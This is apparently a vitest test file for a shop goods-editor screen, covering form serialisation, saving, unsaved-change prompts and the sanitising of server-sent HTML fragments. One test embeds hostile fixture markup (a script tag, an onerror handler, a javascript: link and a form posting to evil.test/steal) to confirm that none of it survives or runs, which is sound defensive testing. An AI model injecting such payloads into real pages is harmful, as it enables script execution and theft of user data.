// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { fakeHost, fakeServices, settle } from "../kernel/screen-fixture";
import { MallEditGoods, serializeForm } from "./mall-editgoods";

describe("serializeForm", () => {
  // Each case holds the fields put in and the pairs expected out, and toEqual compares arrays by
  // position, so the order is checked too. In the second case `a` is set to 1, `b` to 2, then `a`
  // to 3: the Map keeps `a` in front with its new value.
  it.each([
    [
      "one pair per named field, in order",
      [
        ["goods_name", "米"],
        ["", "nameless"],
        ["uuid", "g1"],
      ],
      [
        ["params[goods_name]", "米"],
        ["params[uuid]", "g1"],
      ],
    ],
    [
      "a later value at the place of the first",
      [
        ["a", "1"],
        ["b", "2"],
        ["a", "3"],
      ],
      [
        ["params[a]", "3"],
        ["params[b]", "2"],
      ],
    ],
    [
      "keys percent-encoded, values exactly as they are",
      [
        ["spec[1]", `a"b\\c`],
        ["规格 名", "&="],
      ],
      [
        ["params[spec%5B1%5D]", `a"b\\c`],
        ["params[%E8%A7%84%E6%A0%BC%20%E5%90%8D]", "&="],
      ],
    ],
  ])("gives %s", (_name, fields, pairs) => {
    expect(serializeForm(fields.map(([name, value]) => ({ name: name!, value: value! })))).toEqual(pairs);
  });
});

/**
 * Six inputs, of which four give a pair on saving: the unticked `gift_wrap` and the unselected
 * `express` radio give none. The last one is called `name`, so it also checks that such a field
 * name passes through like any other.
 */
const FRAGMENT =
  `<label><input type="checkbox" name="free_shipping" value="1" checked> 包邮</label>` +
  `<label><input type="checkbox" name="gift_wrap" value="1"> 礼品包装</label>` +
  `<label><input type="radio" name="delivery" value="express"> 快递</label><label><input type="radio" name="delivery" value="pickup" checked> 自提</label>` +
  `<input type="hidden" name="goods_sn" value="SN0001"><label>规格名称：<input type="text" name="name" value="1L 玻璃瓶"></label>`;

/**
 * Opens the editor on item g1 and waits out its load. Passing null registers no answer for
 * getGoods, which is how the failed load is played.
 */
async function editor(
  load: Record<string, unknown> | null = {
    status: 1,
    return_array: { result: { goods_name: "橄榄油", shop_price: "89.00", is_on_sale: 1, is_recommend: "1" }, str: FRAGMENT },
  },
) {
  const f = fakeServices({ token: "tk" });
  if (load) f.http.on("Mall/Android/getGoods", load);
  const host = fakeHost("mall/editgoods", { uuid: "g1" });
  const screen = new MallEditGoods(f.s, host);
  // start is not awaited; settle lets its pending steps run, so that the loaded values are drawn
  // before a test reads them.
  void screen.start();
  await settle();
  const input = (name: string) => host.$(`input[name="${name}"]`) as HTMLInputElement;
  // Setting `value` from script fires no event, so the input event is sent by hand. The editor's
  // own fields reach its form state only through that event; fragment fields are read from the DOM
  // on saving.
  const type = (name: string, value: string) => {
    input(name).value = value;
    input(name).dispatchEvent(new Event("input"));
  };
  const toggle = (field: string) => host.$(`[data-field="${field}"] [role="switch"]`)!;
  const save = () => host.$(".form-save") as HTMLButtonElement;
  // Decodes the first save sent, or gives an empty list when there was none. A second save in the
  // same test would not show here.
  const body = () => [...new URLSearchParams(f.http.sent.find((r) => r.url.endsWith("Mall/Android/saveGoods"))?.body ?? "")];
  return { ...f, host, screen, input, type, toggle, save, body };
}

describe("mall goods editor", () => {
  it("loads the item with the token and shows its fields, switches and the fragment inside the form", async () => {
    const e = await editor();
    expect(new URLSearchParams(e.http.sent[0]!.body).toString()).toBe("token=tk&uuid=g1");
    // `shop_price` from the service becomes the field `price`, and the number 1 and the string "1"
    // both count as a switch that is on.
    expect(["goods_name", "price", "uuid", "on_sale", "recommend"].map((n) => e.input(n).value)).toEqual(["橄榄油", "89.00", "g1", "1", "1"]);
    expect([e.toggle("on_sale"), e.toggle("recommend")].map((t) => t.getAttribute("aria-checked"))).toEqual(["true", "true"]);
    const form = e.host.$(".mall-form")!;
    const fragment = form.querySelector(".field-fragment")!;
    // The place matters beyond looks: pairs follow the order of the fields in the form, so the
    // fragment's come after the editor's own.
    expect(fragment.previousElementSibling!.getAttribute("data-field")).toBe("recommend");
    expect(fragment.querySelectorAll("input")).toHaveLength(6);
    expect(e.host.$$(".form-row .form-label").map((l) => l.textContent)).toEqual(["商品名称", "商品价格（元）", "是否上架", "是否推荐"]);
  });

  it("saves the whole form pair by pair: both switches off, typed quotes and backslashes exact, unselected fields left out", async () => {
    const e = await editor();
    e.http.on("Mall/Android/saveGoods", { status: 1, msg: "保存成功" });
    e.type("goods_name", `特级"初榨"\\橄榄油`);
    e.type("price", "79.5");
    // Both switches start on. Turned off they must still send "0", which their hidden fields do; a
    // plain unticked checkbox would be left out of the body.
    e.toggle("on_sale").click();
    e.toggle("recommend").click();
    e.type("name", `1L \\"瓶\\"`);
    e.save().click();
    await settle();
    expect(e.body()).toEqual([
      ["params[goods_name]", `特级"初榨"\\橄榄油`],
      ["params[uuid]", "g1"],
      ["params[price]", "79.5"],
      ["params[on_sale]", "0"],
      ["params[recommend]", "0"],
      ["params[free_shipping]", "1"],
      ["params[delivery]", "pickup"],
      ["params[goods_sn]", "SN0001"],
      ["params[name]", `1L \\"瓶\\"`],
      ["token", "tk"],
    ]);
    expect(e.dialogs.toasts).toEqual(["保存成功"]);
    // The row gets what was sent, with the switches as numbers, though the getGoods answer here
    // still holds the old price 89.00.
    expect(e.host.calls).toEqual([
      { page: "mall/goodslist", operation: "navback", args: [{ uuid: "g1", goods_name: `特级"初榨"\\橄榄油`, price: "79.5", is_on_sale: 0, is_recommend: 0 }] },
    ]);
    // The list is told before the close, the order in which leave makes its two calls.
    expect(e.host.log).toEqual(["callBelow mall/goodslist navback", "close"]);
  });

  it("stays open after a failed save and after a refused one, with what was typed and the service's msg; the row keeps the stored values", async () => {
    const e = await editor();
    e.type("price", "abc");
    // No answer is registered for saveGoods yet, so this save fails. The button is disabled while
    // saving, and only the redraw after a kept result enables it again.
    e.save().click();
    await settle();
    expect([e.host.closed, e.save().disabled, e.host.calls]).toEqual([false, false, []]);
    e.http.on("Mall/Android/saveGoods", { status: 0, msg: "商品价格必须是数字" });
    e.save().click();
    await settle();
    expect([e.dialogs.toasts, e.host.closed, e.input("price").value]).toEqual([["商品价格必须是数字"], false, "abc"]);
    // "abc" differs from the stored pairs, so back asks first; settle lets the answer arrive
    // before the row and the close are checked.
    e.screen.back();
    await settle();
    expect(e.dialogs.confirms.map((c) => c.message)).toEqual(["放弃修改？"]);
    // The reported row is replaced only by an accepted save, so "abc" never reaches the list.
    expect(e.host.calls[0]!.args[0]).toMatchObject({ price: "89.00", is_on_sale: 1, is_recommend: 1 });
    expect(e.host.closed).toBe(true);
  });

  // The three changes take different ways: the price and the switch go through the form state, the
  // ticked checkbox only through the DOM. Back notices the last because it compares the pairs read
  // from the form, which gain `params[gift_wrap]`.
  it.each([
    { what: "a typed price", change: (e: Awaited<ReturnType<typeof editor>>) => e.type("price", "1") },
    { what: "a flipped switch", change: (e: Awaited<ReturnType<typeof editor>>) => e.toggle("on_sale").click() },
    { what: "a ticked fragment checkbox", change: (e: Awaited<ReturnType<typeof editor>>) => (e.input("gift_wrap").checked = true) },
  ])("back with $what asks 放弃修改？ and 继续编辑 stays; unchanged, back asks nothing", async ({ change }) => {
    // With nothing changed no await is reached, so the screen is closed as soon as back returns
    // and no settle is needed.
    const still = await editor();
    still.screen.back();
    expect([still.dialogs.confirms, still.host.closed]).toEqual([[], true]);
    const e = await editor();
    change(e);
    e.dialogs.confirmAnswers = [false];
    e.host.$(".tb-back")!.click();
    await settle();
    expect([e.dialogs.confirms.map((c) => [c.message, c.options?.buttons]), e.host.closed]).toEqual([[["放弃修改？", ["放弃", "继续编辑"]]], false]);
  });

  it("sends nothing but the input pairs of a hostile fragment", async () => {
    const hostile =
      `<script>window.__ran = 1</script><img src="x" onerror="window.__ran = 2"><a href="javascript:window.__ran = 3">点我</a>` +
      `<form action="https://evil.test/steal"><input type="hidden" name="action" value="steal"><button>go</button></form>`;
    const e = await editor({ status: 1, return_array: { result: { goods_name: "米", shop_price: "1", is_on_sale: 0, is_recommend: 0 }, str: hostile } });
    e.http.on("Mall/Android/saveGoods", { status: 1, msg: "" });
    e.save().click();
    await settle();
    expect(e.body().map(([k]) => k)).toEqual([
      "params[goods_name]",
      "params[uuid]",
      "params[price]",
      "params[on_sale]",
      "params[recommend]",
      "params[action]",
      "token",
    ]);
    // The form element is gone while its hidden `action` input stays, as the saved keys above
    // show.
    expect(e.host.$$("script, form, a, [onerror]")).toEqual([]);
    expect((window as { __ran?: number }).__ran).toBeUndefined();
  });

  // regression guard: a hidden fragment price of 0.01 was saved over the typed 88.00, a fragment uuid retargeted the save
  it("leaves out of the form and the save every fragment field named like the editor's own, with a diagnostic line", async () => {
    // Four of the six fields bear one of the editor's names. `price_note` must survive, since
    // names are compared whole and not by their beginning.
    const overriding =
      `<input type="hidden" name="price" value="0.01"><input type="hidden" name="uuid" value="someone-else">` +
      `<label>名称<input type="text" name="goods_name" value="假名"></label><input type="hidden" name="on_sale" value="1">` +
      `<input type="hidden" name="goods_sn" value="SN9"><input type="hidden" name="price_note" value="含税">`;
    const e = await editor({
      status: 1,
      return_array: { result: { goods_name: "橄榄油", shop_price: "89.00", is_on_sale: 0, is_recommend: 0 }, str: overriding },
    });
    e.http.on("Mall/Android/saveGoods", { status: 1, msg: "" });
    e.type("price", "88.00");
    e.save().click();
    await settle();
    expect(e.body()).toEqual([
      ["params[goods_name]", "橄榄油"],
      ["params[uuid]", "g1"],
      ["params[price]", "88.00"],
      ["params[on_sale]", "0"],
      ["params[recommend]", "0"],
      ["params[goods_sn]", "SN9"],
      ["params[price_note]", "含税"],
      ["token", "tk"],
    ]);
    const fragment = e.host.$(".field-fragment")!;
    // The empty text shows that the label went with its `goods_name` field instead of staying
    // behind with 名称.
    expect([[...fragment.querySelectorAll("input")].map((i) => i.name), fragment.textContent]).toEqual([["goods_sn", "price_note"], ""]);
    // The names are logged in the fragment's order, not in that of FIXED_FIELDS.
    expect(e.log.lines).toContainEqual(`form fragment: fields named like the editor's own left out {"uuid":"g1","names":"price,uuid,goods_name,on_sale"}`);
  });

  it("leaving after the load rewrites the row with the loaded values", async () => {
    const e = await editor();
    e.type("goods_name", "未保存的名字");
    // back returns true at once, before the question about the typed name is answered; the row is
    // rewritten only after that.
    expect(e.screen.back()).toBe(true);
    await settle();
    expect(e.host.calls).toEqual([
      { page: "mall/goodslist", operation: "navback", args: [{ uuid: "g1", goods_name: "橄榄油", price: "89.00", is_on_sale: 1, is_recommend: 1 }] },
    ]);
  });

  // regression guard: an empty form saved before the load overwrote the stored item
  it.each([
    ["failed", null],
    ["came without return_array", { status: 0, msg: "商品不存在" }],
  ])("cannot save when its load %s, and leaves the row alone on closing", async (_name, load) => {
    const e = await editor(load);
    // The `uuid` field stays empty because draw fills it only once there is a row to report, which
    // a load without an item never sets.
    expect([e.input("goods_name").value, e.input("uuid").value, e.host.$(".field-fragment"), e.save().disabled]).toEqual(["", "", null, true]);
    // save is called directly, as a disabled button passes no click on; the method has to refuse
    // by itself.
    await e.screen.save();
    expect(e.http.countOf("saveGoods")).toBe(0);
    e.screen.back();
    expect([e.host.calls, e.host.log]).toEqual([[], ["close"]]);
  });
});
